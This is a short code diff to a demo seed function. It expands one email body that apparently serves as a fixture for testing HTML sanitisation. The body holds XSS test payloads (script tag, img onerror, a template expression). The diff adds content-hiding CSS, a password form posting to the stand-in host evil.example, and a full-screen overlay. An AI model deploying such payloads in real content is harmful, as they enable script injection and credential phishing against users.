@@ -195,7 +195,10 @@ export function seedMessages(): DemoMessage[] {
       messageType: 'email',
       income: true,
       subject: 'Question about my lesson',
-      body: '<p>Can we move <b>Saturday</b>? {{ 7 * 7 }}</p><img src="x" onerror="window.__evaluated=1"><script>window.__evaluated=2</script>',
+      body:
+        '<p>Can we move <b>Saturday</b>? {{ 7 * 7 }}</p><img src="x" onerror="window.__evaluated=1"><script>window.__evaluated=2</script>' +
+        '<style>body *{visibility:hidden}</style><form action="https://evil.example/c"><input type="password" name="p"></form>' +
+        '<div class="cover" style="position:fixed;inset:0;z-index:99999;background:#fff"></div>',
       email: 'harper.quinn@learner.demo',
     },
   ]
